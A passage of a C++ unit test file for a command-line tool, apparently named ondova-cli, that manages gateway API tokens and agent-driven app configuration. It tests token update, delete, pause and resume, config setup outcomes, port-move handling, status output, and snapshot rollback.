    return record("e", at, status, label, latency, in, out);
  };
  // Today begins at the day's midnight, the week on the Monday before it and the month on its
  // first day.
  const double monday = base::utc_epoch(2026, 3, 9), first = base::utc_epoch(2026, 3, 1),
               today = base::utc_epoch(2026, 3, 11);
  // Seven rows straddle those boundaries by one second: today+60 and today+120 are today, today-1
  // and monday fall in the week, monday-1 and first fall only in the month, and first-1 is outside
  // all three.
  log_requests({row(today + 60, "success", "simple", 2, 1000, 10), row(today + 120, "error", "cache_medium", 3, 5, 0),
                row(today - 1, "success", "manual_pro", 10, 1, 1), row(monday, "success", "manual_lite", 20, 1, 1),
                row(monday - 1, "success", "medium", 30, 1, 1), row(first, "timeout", "complex", 40, 1, 1),
                row(first - 1, "success", "simple", 50, 1, 1)});
  // Another entry's row, logged today, must not be counted.
  log_requests({record("other", today + 5, "success", "", 0, 0, 0)});
  bj::object got = run_json({"token", "get", "e"});
  // Today holds two rows, one success and one error, with 1005 input and 10 output tokens;
  // "simple" counts as flash and "cache_medium" as medium.
  EXPECT_EQ(base::json::dump(got.at("stats_today")),
            R"({"total_calls":2,"success":1,"error":1,"total_input_tokens":1005,"total_output_tokens":10,)"
            R"("total_tokens":1015,"avg_latency_ms":2,"flash_calls":1,"medium_calls":1,"pro_calls":0})");
  // The week adds today-1 and monday, its first second included, giving 4; "manual_pro" counts as
  // pro and "manual_lite" as flash, so flash reaches 2.
  EXPECT_EQ(got.at("stats_week").at("total_calls"), 4);
  EXPECT_EQ(got.at("stats_week").at("pro_calls"), 1);
  EXPECT_EQ(got.at("stats_week").at("flash_calls"), 2);
  // The month adds monday-1 and first, giving 6 with first-1 excluded; only 4 succeed, since the
  // error and timeout rows do not count.
  EXPECT_EQ(got.at("stats_month").at("total_calls"), 6);
  EXPECT_EQ(got.at("stats_month").at("success"), 4);

  seed("idle", "idle");
  bj::object idle = run_json({"token", "get", "idle"});
  // An entry with no rows gets null figures rather than zeros.
  EXPECT_TRUE(idle.at("stats_today").is_null());
  EXPECT_TRUE(idle.at("stats_month").is_null());
}

// ---- update, delete, regenerate ----

TEST_F(CliTest, UpdateEchoesTheChangesInOrder) {
  seed("u", "U");
  // The echo follows a fixed field order, not the argument order: a call limit of 0 becomes -1,
  // compress off becomes 0, and tags are split on commas and trimmed.
  Outcome r = run({"token", "update", "u", "--tags", "x, y", "--quota-call-limit", "0", "--name", "Neu", "--status",
                   "paused", "--compress", "off"});
  EXPECT_EQ(r.status, 0) << r.out;
  EXPECT_EQ(r.out,
            "✅ 令牌 'u' 已更新\n   name: Neu\n   status: paused\n   quota_call_limit: -1\n   compress_enabled: 0\n"
            "   tags: ['x', 'y']\n");
  EXPECT_EQ(stored("u")->tags, (std::vector<std::string>{"x", "y"}));

  // An update naming no field is refused.
  Outcome none = run({"token", "update", "u"});
  EXPECT_EQ(none.status, 1);
  EXPECT_EQ(none.out, "错误: 未指定任何要修改的字段\n");

  // A provider missing from the configuration is refused.
  Outcome unknown =
      run({"token", "update", "u", "--routing", "specific_model", "--provider", "nobody", "--model", "m"});
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.out, "错误: 指定的 Provider 'nobody' 尚未配置\n");

  // The configured provider is matched in different letter case and stored as typed; --addition ""
  // counts as a field to change.
  Outcome pinned = run({"--json", "token", "update", "u", "--routing", "specific_model", "--provider", "ACME",
                        "--model", "Big-Model", "--addition", ""});
  EXPECT_EQ(pinned.status, 0) << pinned.out;
  EXPECT_EQ(stored("u")->routing_provider, "ACME");
  EXPECT_EQ(base::json::parse_object(pinned.out)->at("routing_model"), "Big-Model");

  // Updating an unknown entry reports it missing.
  Outcome missing = run({"token", "update", "gone", "--name", "x"});
  EXPECT_EQ(missing.out, "错误: Entry ID 'gone' 不存在\n");
}

TEST_F(CliTest, DeleteChecksOwnerBeforeThePromptAndNeedsATerminal) {
  seed("mine", "Mine", [](stats::Entry& e) {
    e.exclusive = 1;
    e.owner_agent = "someone-else";
  });
  terminal_.is_interactive = true;
  terminal_.answers = {"y"};
  // The owner check comes before the prompt: the terminal is never read and the row stays.
  Outcome refused = run({"token", "delete", "mine"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.out, "错误: 专属令牌 'Mine' 仅能由创建者 (someone-else) 通过 CLI 删除\n");
  EXPECT_EQ(terminal_.reads, 0);
  EXPECT_TRUE(stored("mine"));

  seed("d", "D");
  terminal_.is_interactive = false;
  // Without an interactive terminal the deletion is refused on standard error and the row stays.
  Outcome no_terminal = run({"token", "delete", "d"});
  EXPECT_EQ(no_terminal.status, 1);
  EXPECT_EQ(no_terminal.err, "错误: 非交互式终端无法确认删除操作。\n请使用交互式终端运行: ondova-cli token delete\n");
  EXPECT_TRUE(stored("d"));

  terminal_.is_interactive = true;
  // "no" declines with status 1, keeping the row.
  terminal_.answers = {"no"};
  EXPECT_EQ(run({"token", "delete", "d"}).status, 1);
  EXPECT_TRUE(stored("d"));

  // " Y " is trimmed and confirms; the confirmation text still appears with --json.
  terminal_.answers = {" Y "};
  Outcome done = run({"--json", "token", "delete", "d"});
  EXPECT_EQ(done.status, 0);
  EXPECT_NE(done.out.find("  ✅ 已确认删除\n已删除令牌: d\n"), std::string::npos) << done.out;
  EXPECT_FALSE(stored("d"));

  seed("system", "Sys", [](stats::Entry& e) { e.type = "system"; });
  terminal_.answers = {"y"};
  // System tokens cannot be deleted even with consent.
  Outcome system = run({"token", "delete", "system"});
  EXPECT_EQ(system.status, 1);
  EXPECT_NE(system.out.find("错误: 系统令牌 'Sys' 不可删除\n"), std::string::npos);
}

TEST_F(CliTest, DeclinedRegenerationKeepsTheKey) {
  seed("r", "R");
  const std::string key = stored("r")->api_key;
  terminal_.is_interactive = true;
  // End of input at the confirmation cancels; the command still answers 0 and the key is
  // unchanged.
  terminal_.answers = {std::nullopt};
  Outcome r = run({"token", "regenerate-key", "r"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out.substr(r.out.size() - std::string("\n  ❌ 已取消删除\n已取消\n").size()),
            "\n  ❌ 已取消删除\n已取消\n");
  EXPECT_EQ(stored("r")->api_key, key);
}

TEST_F(CliTest, PauseAndResume) {
  seed("p", "P", [](stats::Entry& e) {
    e.quota_type = "calls";
    e.quota_call_limit = 2;
  });
  // pause sets the status to paused.
  EXPECT_EQ(run({"token", "pause", "p"}).out, "⏸  令牌 'p' 已暂停\n");
  EXPECT_EQ(stored("p")->status, "paused");
  // Setting quota_paused_at directly makes the pause count as a quota pause, so resume reports
  // reset true and clears it to 0.
  with_store([](stats::EntryStore& s) { s.update_blocking("p", bj::object{{"quota_paused_at", NOW}}); });
  EXPECT_EQ(base::json::dump(run_json({"token", "resume", "p"})), R"({"entry_id":"p","status":"active","reset":true})");
  EXPECT_EQ(stored("p")->status, "active");
  EXPECT_EQ(stored("p")->quota_paused_at, 0.0);
  Outcome missing = run({"token", "pause", "gone"});
  EXPECT_EQ(missing.status, 1);
  // pause of an unknown entry answers 1 with a different message from get's.
  EXPECT_EQ(missing.out, "错误: Entry not found\n");
}

// ---- config commands ----

TEST_F(CliTest, ConfigSetupWithANewToken) {
  // The token tool's answer for the token setup makes; the agent receives an entry built from it.
  agent_.token_answer = {{"api_key", "lu-agent-1234abcd-0123456789ab"},
                         {"base_url", "http://127.0.0.1:1/v1/"},
                         {"entry_id", "agent-1234abcd"},
                         {"name", "Config cursor"},
                         {"protocol", "openai"}};
  agent_.agent_result = fakes::config_result("cursor", "agent-1234abcd", true);
  agent_.agent_result["snapshot_id"] = "snap-20260311T100000";
  agent_.agent_result["applied_changes"] = bj::array{"✅ 写入 ~/.cursor/config.json"};
  agent_.agent_result["warnings"] = bj::array{"旧配置已备份"};
  agent_.agent_result["verification"] = true;
  agent_.agent_result["requires_restart"] = true;
  agent_.agent_result["restart_message"] = "重启 Cursor";
  agent_.agent_result["llm_calls"] = 3;
  agent_.agent_result["tool_calls"] = 7;
  agent_.agent_result["duration_ms"] = 12345.0;
  Outcome r = run({"config", "setup", "cursor"});
  EXPECT_EQ(r.status, 0);
  expect_golden("config_setup.txt", r.out);
  // The token tool was asked once, with the app's protocol and the name "Config " followed by the
  // app id.
  EXPECT_EQ(agent_.calls(), (std::vector<std::string>{"token:openai:Config cursor"}));
  auto runs = agent_.agent_calls();
  ASSERT_EQ(runs.size(), 1u);
  // The handed entry's prefix is derived from the tool's key and its type is custom.
  const stats::Entry& handed = runs[0].entry;
  EXPECT_EQ(handed.api_key_prefix, stats::prefix_api_key("lu-agent-1234abcd-0123456789ab"));
  EXPECT_EQ(handed.type, "custom");
  EXPECT_FALSE(runs[0].dry_run);
}

TEST_F(CliTest, ConfigSetupOutcomes) {
  // Used by the second run; the unknown app fails before the token tool is asked.
  agent_.token_answer = {{"error", "数据库初始化失败: x"}};
  Outcome unknown = run({"config", "setup", "vim"});
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.out, "❌ 未知的 App: vim\n   支持的 App: claude-code, cursor, hermes\n");

  Outcome no_token = run({"config", "setup", "cursor"});
  EXPECT_EQ(no_token.status, 1);
  EXPECT_EQ(no_token.out, "❌ 创建令牌失败: 数据库初始化失败: x\n");

  // An --entry-id naming no row fails before any agent run.
  Outcome missing = run({"config", "setup", "cursor", "-e", "ghost"});
  EXPECT_EQ(missing.status, 1);
  EXPECT_EQ(missing.out, "❌ Entry ID 'ghost' 不存在\n");

  seed("have", "Have");
  // The seeded entry is named, so the failed run below deletes nothing.
  agent_.agent_result = fakes::config_result("cursor", "have", false);
  agent_.agent_result["errors"] = bj::array{"LLM 调用失败: boom"};
  agent_.agent_result["verification"] = false;
  Outcome failed = run({"config", "setup", "cursor", "--entry-id", "have"});
  EXPECT_EQ(failed.status, 1);
  expect_golden("config_setup_failed.txt", failed.out);

  // With agent_result empty, the fake answers a successful result for the app and entry the run
  // asks about.
  agent_.agent_result = {};
  Outcome dry = run({"--json", "config", "setup", "cursor", "-e", "have", "--dry-run", "--agent"});
  EXPECT_EQ(dry.status, 0);
  // Standard output is the one JSON document; the message went to standard error.
  EXPECT_EQ(dry.err, "📋 使用现有令牌: have (Have)\n");
  auto map = base::json::parse_object(dry.out);
  ASSERT_TRUE(map) << dry.out;
  // Standard output is exactly the agent's result document.
  EXPECT_EQ(base::json::dump(*map), base::json::dump(fakes::config_result("cursor", "have", true)));
  EXPECT_TRUE(agent_.agent_calls().back().dry_run);
  EXPECT_EQ(agent_.agent_calls().back().entry.id, "have");
}

// An app configured again at the gateway's port ends the port move the
// dashboard asks for; a dry run or a failed configuration leaves it.
TEST_F(CliTest, ConfigSetupAtTheGatewaysPortEndsAPortMove) {
  seed("have", "Have");
  struct Case {
    bool dry_run;
    bool success;
    bool ends;
  } cases[] = {{true, true, false}, {false, false, false}, {false, true, true}};
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.dry_run ? "dry run" : "run") + (c.success ? " succeeding" : " failing"));
    config::PortState moved;
    moved.allocated_port = cfg_->server.port;
    moved.status = "active";
    moved.moved_from = 18001;
    // Each case starts from a state file recording a move from 18001 to the gateway's port.
    base::files::atomic_write_blocking(dir_ / config::PORT_STATE_FILE, config::dump_port_state(moved));
    agent_.agent_result = fakes::config_result("cursor", "have", c.success);
    std::vector<std::string> args{"config", "setup", "cursor", "-e", "have"};
    if (c.dry_run) args.push_back("--dry-run");
    EXPECT_EQ(run(args).status, c.success ? 0 : 1);
    EXPECT_EQ(config::read_port_state_blocking(dir_ / config::PORT_STATE_FILE).value().moved_from,
              c.ends ? std::nullopt : std::optional<int>(18001));
  }
}

// With two apps left at the old port, configuring one again leaves the port
// move (and the overview's alert) for the other; configuring the second
// ends it.
TEST_F(CliTest, ConfigSetupEndsAPortMoveOnlyOnceNoAppIsLeftAtTheOldPort) {
  seed("have", "Have");
  constexpr int OLD = 18001;
  config::PortState moved;
  moved.allocated_port = cfg_->server.port;
  moved.status = "active";
  moved.moved_from = OLD;
  base::files::atomic_write_blocking(dir_ / config::PORT_STATE_FILE, config::dump_port_state(moved));
  // Both apps are in the catalogue and detected as configured at the old port.
  apps_.apps.clear();
  auto configured_at = [&](const std::string& id, int port) {
    auto_config::DetectedApp found;
    found.app_id = id;
    found.detection_method = "file";
    found.is_configured = true;
    found.gateway_ports = {port};
    apps_.detected[id] = found;
  };
  for (const char* id : {"claude-code", "cursor"}) {
    auto_config::AppInfo app;
    app.id = id;
    apps_.apps.push_back(app);
    configured_at(id, OLD);
  }
  auto moved_from = [&] { return config::read_port_state_blocking(dir_ / config::PORT_STATE_FILE).value().moved_from; };

  // The run rewrote cursor's file; claude-code's still names the old port.
  configured_at("cursor", cfg_->server.port);
  agent_.agent_result = fakes::config_result("cursor", "have", true);
  ASSERT_EQ(run({"config", "setup", "cursor", "-e", "have"}).status, 0);
  // The move survives, because the second app still names the old port.
  EXPECT_EQ(moved_from(), OLD);

  configured_at("claude-code", cfg_->server.port);
  agent_.agent_result = fakes::config_result("claude-code", "have", true);
  ASSERT_EQ(run({"config", "setup", "claude-code", "-e", "have"}).status, 0);
  // Once no app is left at the old port, the move ends.
  EXPECT_EQ(moved_from(), std::nullopt);
  // Every registry opened during the runs was closed.
  EXPECT_EQ(apps_.count("registry.open"), apps_.count("registry.close"));
}

// With --json every outcome is one JSON document on standard output.
TEST_F(CliTest, ConfigSetupJsonFailuresAreOneDocument) {
  struct Case {
    std::vector<std::string> args;
    bj::object token_answer;
    const char* pro;
    const char* error;
  };
  const bj::object made{{"api_key", "lu-agent-00000000-0123456789ab"},
                        {"entry_id", "agent-00000000"},
                        {"name", "n"},
                        {"protocol", "openai"}};
  // Each case fails on a different path: unknown app, missing entry, token tool error, no pro
  // model, and a pro model served by no provider.
  const Case cases[] = {
      {{"vim"}, {}, "pro-model", "未知的 App: vim"},
      {{"cursor", "-e", "ghost"}, {}, "pro-model", "Entry ID 'ghost' 不存在"},
      {{"cursor"}, {{"error", "数据库初始化失败: x"}}, "pro-model", "创建令牌失败: 数据库初始化失败: x"},
      {{"cursor"}, made, "", "未配置复杂问题模型，无法使用 Agent 智能配置"},
      {{"cursor"},
       made,
       "ghost-model",
       "主模型 ghost-model 不在任何已配置的 Provider 中：在 设置 → 主模型与备用模型 中选择"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.error);
    agent_.token_answer = c.token_answer;
    // The pro model varies per case, so the configuration is published again before each run.
    cfg_->models.pro = c.pro;
    config::set_config_blocking(cfg_);
    std::vector<std::string> args{"--json", "config", "setup"};
    args.insert(args.end(), c.args.begin(), c.args.end());
    Outcome r = run(args);
    EXPECT_EQ(r.status, 1);
    auto doc = base::json::parse_object(r.out);
    ASSERT_TRUE(doc) << r.out;
    EXPECT_EQ(doc->at("success"), false);
    EXPECT_EQ(doc->at("error"), c.error);
  }
}

// A dry run creates no token: a placeholder entry stands in, and nothing
// is written to the database.
TEST_F(CliTest, ConfigSetupDryRunCreatesNoToken) {
  agent_.agent_result = fakes::config_result("cursor", "", true);
  Outcome dry = run({"--json", "config", "setup", "cursor", "--dry-run"});
  EXPECT_EQ(dry.status, 0) << dry.out << dry.err;
  EXPECT_TRUE(base::json::parse_object(dry.out)) << dry.out;
  EXPECT_TRUE(agent_.calls().empty());  // the token tool was not asked
  ASSERT_EQ(agent_.agent_calls().size(), 1u);
  EXPECT_TRUE(agent_.agent_calls()[0].dry_run);
  // The agent receives an entry with an empty id and the app's protocol.
  EXPECT_EQ(agent_.agent_calls()[0].entry.id, "");
  EXPECT_EQ(agent_.agent_calls()[0].entry.protocol, "openai");
  // An entry named by id is read, but a database that is not there is not made.
  Outcome missing = run({"config", "setup", "cursor", "-e", "have", "--dry-run"});
  EXPECT_EQ(missing.out, "❌ Entry ID 'have' 不存在\n");
  // Reading the named entry did not create the database file.
  EXPECT_FALSE(std::filesystem::exists(cfg_->stats.db_path));
}

// A run that cannot start (no pro model) makes no token.
TEST_F(CliTest, ConfigSetupWithoutProModelMakesNoToken) {
  // Without a pro model the agent cannot run.
  cfg_->models.pro.clear();
  config::set_config_blocking(cfg_);
  agent_.token_answer = {{"api_key", "lu-agent-00000000-0123456789ab"},
                         {"entry_id", "agent-00000000"},
                         {"name", "Config cursor"},
                         {"protocol", "openai"}};
  Outcome r = run({"config", "setup", "cursor"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out,
            "❌ 未配置复杂问题模型，无法使用 Agent 智能配置\n"
            "   请先在 Dashboard 中配置 Provider 和复杂问题模型\n");
  // Neither the token tool nor the agent was called.
  EXPECT_TRUE(agent_.calls().empty());
  EXPECT_TRUE(agent_.agent_calls().empty());
}

// The token made for an app, and the placeholder of a dry run, have the
// protocol of the app's catalogue row: its first (the others are variants).
TEST_F(CliTest, ConfigSetupMakesTheTokenOfTheAppsOwnProtocol) {
  // Each app lists protocols, or none when it has no catalogue row; the first protocol is taken,
  // and an empty list or a missing row gives openai.
  struct Case {
    const char* app;
    std::optional<std::vector<std::string>> protocols;  // none: the catalogue lacks the app
    const char* made;
  } cases[] = {{"claude-code", std::vector<std::string>{"anthropic", "openai"}, "anthropic"},
               {"codex-cli", std::vector<std::string>{"responses", "openai"}, "responses"},
               {"cherry-studio", std::vector<std::string>{"openai"}, "openai"},
               {"gemini-cli", std::vector<std::string>{}, "openai"},
               {"hermes", std::nullopt, "openai"}};
  prompt_ids_.clear();
  for (const auto& c : cases) {
    prompt_ids_.push_back(c.app);
    // Apps without a row are only added to the accepted ids.
    if (!c.protocols) continue;
    auto_config::AppInfo row;
    row.id = c.app;
    row.protocols = *c.protocols;
    apps_.apps.push_back(row);
  }
  for (const auto& c : cases) {
    SCOPED_TRACE(c.app);
    agent_.token_answer = {{"api_key", "lu-agent-1234abcd-0123456789ab"},
                           {"entry_id", "agent-1234abcd"},
                           {"name", std::string("Config ") + c.app},
                           {"protocol", c.made}};
    Outcome r = run({"config", "setup", c.app});
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(agent_.calls().back(), std::string("token:") + c.made + ":Config " + c.app);
    EXPECT_EQ(agent_.agent_calls().back().entry.protocol, c.made);
    // The dry run hands the agent an entry of the same protocol.
    run({"config", "setup", c.app, "--dry-run"});
    EXPECT_EQ(agent_.agent_calls().back().entry.protocol, c.made);
    EXPECT_TRUE(agent_.agent_calls().back().dry_run);
  }
}

// A run that ends without configuring its app deletes the token it made
// for it, and only that one: never one named with --entry-id.
TEST_F(CliTest, ConfigSetupThatFailsDeletesTheTokenItMade) {
  seed("have", "Have");
  agent_.token_answer = {{"api_key", "lu-agent-1234abcd-0123456789ab"},
                         {"entry_id", "agent-1234abcd"},
                         {"name", "Config cursor"},
                         {"protocol", "openai"}};
  const bj::object failed = fakes::config_result("cursor", "agent-1234abcd", false);
  const std::string removed = "🗑 配置未完成，已删除本次自动创建的令牌: agent-1234abcd\n";
  // Cases cover success, a failed result, an agent that throws, a named existing token, and a
  // deletion that itself fails.
  struct Case {
    const char* name;
    std::vector<std::string> args;
    bj::object result;  // empty: success
    const char* throws;
    bj::object delete_answer;
    int status;
    bool deletes;
    std::string says;  // the last line of standard output ("" : none of these)
  } cases[] = {
      {"success keeps it", {"config", "setup", "cursor"}, {}, "", {}, 0, false, ""},
      {"failure deletes it", {"config", "setup", "cursor"}, failed, "", {}, 1, true, removed},
      {"a run that throws deletes it", {"config", "setup", "cursor"}, {}, "boom", {}, 1, true, removed},
      {"an existing token stays", {"config", "setup", "cursor", "-e", "have"}, failed, "", {}, 1, false, ""},
      {"a deletion that fails is told",
       {"config", "setup", "cursor"},
       failed,
       "",
       {{"error", "删除令牌失败: database is locked"}},
       1,
       true,
       "⚠️ 未能删除本次自动创建的令牌 agent-1234abcd: 删除令牌失败: database is locked\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    agent_.agent_result = c.result;
    agent_.agent_throws = c.throws;
    agent_.token_delete_answer = c.delete_answer;
    const std::size_t calls_before = agent_.calls().size();
    Outcome r = run(c.args);
    EXPECT_EQ(r.status, c.status) << r.out << r.err;
    const std::vector<std::string> calls = agent_.calls();
    // Only delete calls made since this case began are counted.
    const bool deleted = std::count(calls.begin() + calls_before, calls.end(), "delete:agent-1234abcd") == 1;
    EXPECT_EQ(deleted, c.deletes);
    if (!c.says.empty()) {
      EXPECT_TRUE(r.out.ends_with(c.says)) << r.out;
    } else {
      EXPECT_EQ(r.out.find("删除"), std::string::npos) << r.out;
    }
  }
  // The token named with -e survives every case.
  EXPECT_TRUE(stored("have"));
  // With --json the document stays alone on standard output.
  agent_.agent_throws.clear();
  agent_.agent_result = failed;
  agent_.token_delete_answer = {};
  // With --json the removal note goes to standard error, keeping the document alone on standard
  // output.
  Outcome json = run({"--json", "config", "setup", "cursor"});
  EXPECT_TRUE(base::json::parse_object(json.out)) << json.out;
  EXPECT_TRUE(json.err.ends_with(removed)) << json.err;
}

TEST_F(CliTest, ConfigListAndStatus) {
  auto_config::AppInfo cursor;
  cursor.id = "cursor";
  cursor.name = "Cursor Editor With A Long Name";
  auto_config::AppInfo other;
  other.id = "zed";
  other.name = "Zed";
  // The catalogue lists zed before cursor, yet the output puts the setup ids first and zed last.
  apps_.apps = {other, cursor};
  auto_config::DetectedApp found;
  found.app_id = "cursor";
  found.display_name = "Cursor Editor With A Long Name";
  found.version = "0.45.11 (Universal build)";
  found.detection_method = "command";
  found.is_configured = true;
  apps_.detected["cursor"] = found;
  auto_config::DetectedApp broken;
  broken.app_id = "zed";
  broken.detection_method = "file";
  broken.error = "unreadable";
  apps_.detected["zed"] = broken;

  // Every app `status` can name is listed; zed, which `setup` does not
  // configure, last and sent to the dashboard.
  Outcome list = run({"config", "list"});
  EXPECT_EQ(list.status, 0);
  expect_golden("config_list.txt", list.out);
  // Detection is asked once for all ids together.
  EXPECT_EQ(apps_.count("detect:claude-code,cursor,hermes,zed"), 1);
  bj::value json = *base::json::parse(run({"--json", "config", "list"}).out);
  // An app with no catalogue row and no detection falls back to its id as name, installed false
  // and version null.
  EXPECT_EQ(
      base::json::dump(json.as_array()[0]),
      R"({"id":"claude-code","name":"claude-code","installed":false,"detection_method":"","version":null,"setup":true})");
  EXPECT_EQ(json.as_array()[1].at("installed"), true);
  EXPECT_EQ(json.as_array()[3].at("id"), "zed");
  // zed is listed but setup cannot configure it.
  EXPECT_EQ(json.as_array()[3].at("setup"), false);

  // A registry that fails outright still lists the ids, undetected, and is closed.
  struct Failing final : auto_config::services::RegistryClient {
    explicit Failing(bool& closed) : closed(closed) {}
    bool sync_all_blocking() override { return false; }
    bj::object sync_status_blocking() override { return {}; }
    // Listing throws, so the command must fall back to the bare ids.
    std::vector<auto_config::AppInfo> list_apps_blocking() override { throw std::runtime_error("registry down"); }
    std::optional<auto_config::ConfigScript> get_script_blocking(std::string_view, std::string_view) override {
      return std::nullopt;
    }
    std::optional<std::string> builtin_config_method(std::string_view) override { return std::nullopt; }
    std::optional<bj::object> builtin_script(std::string_view) override { return std::nullopt; }
    void close_blocking() override { closed = true; }
    bool& closed;
  };
  bool closed = false;
  auto working = services_.apps.registry_client;
  services_.apps.registry_client = [&closed] { return std::make_unique<Failing>(closed); };
  Outcome down = run({"--json", "config", "list"});
  EXPECT_EQ(down.status, 0);
  // With the registry down, the name falls back to the id.
  EXPECT_EQ(base::json::parse(down.out)->as_array()[1].at("name"), "cursor");
  EXPECT_TRUE(closed);
  services_.apps.registry_client = working;
  // The failing registry was closed, and opens and closes stay balanced.
  EXPECT_EQ(apps_.count("registry.open"), apps_.count("registry.close"));

  Outcome status = run({"config", "status"});
  EXPECT_EQ(status.status, 0);
  expect_golden("config_status.txt", status.out);
  Outcome one = run({"--json", "config", "status", "claude-code"});
  // A named app that was not detected gives an empty array.
  EXPECT_EQ(one.out, "[]\n");
  Outcome cursor_json = run({"--json", "config", "status", "cursor"});
  EXPECT_EQ(base::json::parse(cursor_json.out)->as_array()[0].at("version"), "0.45.11 (Universal build)");
}

// After the gateway moved (its port is 1 here), an app configured only at
// its old port is told to apply again, as the dashboard's list tells it; an
// app at the gateway's port, or one whose ports detection cannot tell, is not.
TEST_F(CliTest, ConfigStatusNamesAppsLeftAtAnOldPort) {
  // Only an app whose every known port is an old one needs applying again; one also at the
  // gateway's port, or one with no ports known, does not.
  struct Case {
    const char* id;
    std::vector<int> ports;
    bool needs_apply;
  } cases[] = {{"claude-code", {8788}, true}, {"codex", {8788, 1}, false}, {"cursor", {}, false}};
  apps_.apps.clear();
  for (const auto& c : cases) {
    auto_config::AppInfo app;
    app.id = c.id;
    app.name = c.id;
    apps_.apps.push_back(app);
    auto_config::DetectedApp found;
    found.app_id = c.id;
    found.detection_method = "file";
    found.is_configured = true;
    found.gateway_ports = c.ports;
    apps_.detected[c.id] = found;
  }
  bj::array rows = base::json::parse(run({"--json", "config", "status"}).out)->as_array();
  ASSERT_EQ(rows.size(), std::size(cases));
  for (std::size_t i = 0; i < rows.size(); ++i) {
    const auto& c = cases[i];
    SCOPED_TRACE(c.id);
    const bj::object& row = rows[i].as_object();
    EXPECT_EQ(row.at("app_id"), c.id);
    EXPECT_EQ(row.at("is_configured"), true);
    EXPECT_EQ(row.at("needs_apply"), c.needs_apply);
    // Each row reports the gateway's port.
    EXPECT_EQ(row.at("gateway_port"), 1);
    EXPECT_EQ(row.at("needs_apply_note"), c.needs_apply ? "配置指向端口 8788，网关现在在端口 1" : "");
  }
  const std::string table = run({"config", "status"}).out;
  EXPECT_NE(table.find("需要重新应用"), std::string::npos) << table;
  EXPECT_NE(table.find("claude-code：配置指向端口 8788，网关现在在端口 1：请在 Dashboard 的 应用配置 中重新“应用”，"),
            std::string::npos)
      << table;
  // No line is printed for the app that also names the gateway's port.
  EXPECT_EQ(table.find("codex："), std::string::npos) << table;
}

// The cure `status` names for an app left at an old port works as printed:
// the dashboard's re-apply, or the command with the caller's own agent id
// (quoted for the shell) and the token of the app's file when that is still
// there and of the app's own protocol; otherwise the command makes a new one.
// An app that `setup` does not configure is sent to the dashboard alone.
TEST_F(CliTest, ConfigStatusNamesACureThatWorksAsPrinted) {
  // An anthropic token the detected files may name.
  seed("held-anth", "Held", [](stats::Entry& e) { e.protocol = "anthropic"; });
  // The anthropic app holding the anthropic token gets --entry-id, the openai app holding it does
  // not, a held id with no row and no held id get none, and an app outside setup is sent to the
  // dashboard only.
  struct Case {
    const char* id;
    const char* protocol;  // the app's own
    std::optional<std::string> held;
    const char* entry_option;  // nullptr: `setup` does not configure it
  } cases[] = {{"claude-code", "anthropic", "held-anth", " --entry-id held-anth"},
               {"cherry-studio", "openai", "held-anth", ""},
               {"opencode", "openai", "gone", ""},
               {"tabby", "openai", std::nullopt, ""},
               {"lobechat", "openai", "held-anth", nullptr}};
  // lobechat is absent here, so setup does not configure it.
  prompt_ids_ = {"cherry-studio", "claude-code", "opencode", "tabby"};
  apps_.apps.clear();
  for (const auto& c : cases) {
    auto_config::AppInfo app;
    app.id = c.id;
    app.protocols = {c.protocol};
    apps_.apps.push_back(app);
    auto_config::DetectedApp found;
    found.app_id = c.id;
    found.detection_method = "file";
    found.is_configured = true;
    found.gateway_ports = {8788};
    found.current_entry_id = c.held;
    apps_.detected[c.id] = found;
  }
  // An agent id with a space must appear quoted in the printed command.
  AgentList(dir_.path(), clock_).authorize_agent("my agent", "Mine");
  env_.agent_id = "my agent";
  const std::string table = run({"config", "status"}).out;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.id);
    const std::string line =
        std::string(c.id) + "：配置指向端口 8788，网关现在在端口 1：请在 Dashboard 的 应用配置 中重新“应用”" +
        (c.entry_option ? std::string("，或运行 ondova-cli --agent-id 'my agent' config setup ") + c.id + c.entry_option
                        : std::string()) +
        "\n";
    EXPECT_NE(table.find(line), std::string::npos) << table;
  }
}

TEST_F(CliTest, ConfigSnapshotsAndRollback) {
  EXPECT_EQ(run({"config", "snapshots"}).out, "暂无快照\n");
  // With --json and no snapshots, an empty array under snapshots.
  EXPECT_EQ(run({"--json", "config", "snapshots"}).out, "{\n  \"snapshots\": []\n}\n");

  // Two snapshots of different apps; the first has a file count, the second does not.
  agent_.snapshots = bj::array{bj::object{{"snapshot_id", "snap-20260311T100000"},
                                          {"timestamp", "2026-03-11T10:00:00.412337"},
                                          {"entry_id", "e"},
                                          {"file_count", 2},
                                          {"app_id", "cursor"}},
                               bj::object{{"snapshot_id", "snap-20260310T090000"},
                                          {"timestamp", "2026-03-10T09:00:00"},
                                          {"entry_id", "e"},
                                          {"app_id", "claude-code"}}};
  Outcome listed = run({"config", "snapshots"});
  expect_golden("config_snapshots.txt", listed.out);
  Outcome filtered = run({"--json", "config", "snapshots", "--app-id", "cursor"});
  // Filtering by app leaves one snapshot.
  EXPECT_EQ(base::json::parse_object(filtered.out)->at("snapshots").as_array().size(), 1u);

  Outcome unknown = run({"--json", "config", "rollback", "snap-x"});
  EXPECT_EQ(unknown.status, 1);
  // An unknown snapshot answers 1, its message printed as text even with --json.
  EXPECT_EQ(unknown.out, "❌ 回滚失败: 快照 snap-x 不存在\n");

  // A partial restore has ok false with no error text, so the generic message is followed by each
  // failed path.
  agent_.restore_answers["snap-20260311T100000"] =
      bj::object{{"ok", false},
                 {"restored", bj::array{"/home/u/.cursor/a.json"}},
                 {"failed", bj::array{bj::object{{"path", "/home/u/.cursor/b.json"}, {"error", "备份文件不存在"}}}}};
  Outcome partial = run({"config", "rollback", "snap-20260311T100000"});
  EXPECT_EQ(partial.status, 1);
  EXPECT_EQ(partial.out, "❌ 回滚失败: 未知错误\n  ❌ /home/u/.cursor/b.json: 备份文件不存在\n");

  agent_.restore_answers["snap-20260310T090000"] =
      bj::object{{"ok", true}, {"restored", bj::array{"/home/u/.claude/settings.json"}}, {"failed", bj::array{}}};
  // A full restore lists each restored path.
  Outcome ok = run({"config", "rollback", "snap-20260310T090000"});
